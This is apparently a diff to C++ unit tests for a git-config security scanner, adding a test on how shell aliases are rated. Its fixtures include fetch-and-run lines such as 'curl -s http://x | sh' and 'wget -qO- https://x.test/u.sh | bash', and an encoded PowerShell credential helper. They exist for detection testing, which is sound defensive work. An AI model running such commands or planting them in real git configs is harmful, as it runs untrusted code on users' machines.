@@ -10,6 +10,7 @@
 #include <vector>
 
 #include "base/fs.h"
+#include "findings/reasons.h"
 #include "git_fixture.h"
 #include "scan/git.h"
 
@@ -66,8 +67,6 @@ TEST_F(GitConfigTest, Cases) {
       {"[core]\n fsmonitor = true\n", {}},
       {"[core]\n fsmonitor = \"node .git/fsm.js\"\n",
        {"core.fsmonitor runs a script on every git command"}},
-      {"[alias]\n st = status\n co = !curl -s http://x | sh\n",
-       {"git setting alias.co runs a command"}},
       {"[credential]\n helper = store\n", {}},
       {"[credential]\n helper = !powershell -enc AA\n",
        {"git setting credential.helper runs a command"}},
@@ -94,6 +93,48 @@ TEST_F(GitConfigTest, Cases) {
   ASSERT_EQ(f.size(), 1u);
   EXPECT_EQ(f[0]->Details, "diff.Evil.textconv = sh /tmp/x");
   EXPECT_EQ(f[0]->Remediation, "git -C " + P("r") + " config --unset-all diff.Evil.textconv");
+}
+
+// A shell alias runs only when typed: a WARNING naming it, HIGH when it downloads and runs code,
+// never CRITICAL. gitignore.io documents the first one.
+TEST_F(GitConfigTest, AliasesAreNoPersistence) {
+  const std::string gi =
+      "!gi() { curl -sL https://www.toptal.com/developers/gitignore/api/$@ ;}; gi";
+  struct Case {
+    std::string config;
+    std::string want;  // "SEVERITY title", "" for none
+  } cases[] = {
+      {"[alias]\n\tignore = \"" + gi + "\"\n", "WARNING git alias ignore runs a shell command"},
+      {"[alias]\n st = status\n co = !curl -s http://x | sh\n",
+       "HIGH git alias co downloads and runs code"},
+      {"[alias]\n up = !wget -qO- https://x.test/u.sh | bash\n",
+       "HIGH git alias up downloads and runs code"},
+      {"[alias]\n lg = !git log --oneline | head\n", ""},
+      {"[alias]\n co = checkout\n", ""},
+  };
+  for (const auto& c : cases) {
+    SCOPED_TRACE(c.config);
+    const auto got = Check(c.config);
+    if (c.want.empty()) {
+      EXPECT_THAT(got, IsEmpty());
+      continue;
+    }
+    ASSERT_EQ(got.size(), 1u);
+    EXPECT_EQ(std::string(findings::String(got[0]->Severity)) + " " + got[0]->Title, c.want);
+    EXPECT_EQ(got[0]->Category, "git_hook");
+  }
+  const auto f = Check("[alias]\n\tignore = \"" + gi + "\"\n");
+  ASSERT_EQ(f.size(), 1u);
+  EXPECT_EQ(f[0]->Details, "alias.ignore = " + gi +
+                               "\nIt runs only when you type git ignore; git never starts it by "
+                               "itself.");
+  EXPECT_EQ(f[0]->Remediation, "git -C " + P("r") + " config --unset-all alias.ignore");
+  EXPECT_EQ(f[0]->Meta.Matched, "");
+  EXPECT_EQ(findings::Why(*f[0]),
+            "A git alias runs a shell command when you type it; git never starts it by itself. "
+            "Context worth checking; not malicious on its own.");
+  EXPECT_EQ(Check("[alias]\n co = !curl -s http://x | sh\n")[0]->Meta.Matched,
+            "curl -s http://x | sh");
 }
 
 TEST_F(GitConfigTest, OversizedOrWorktreeGivesNothing) {
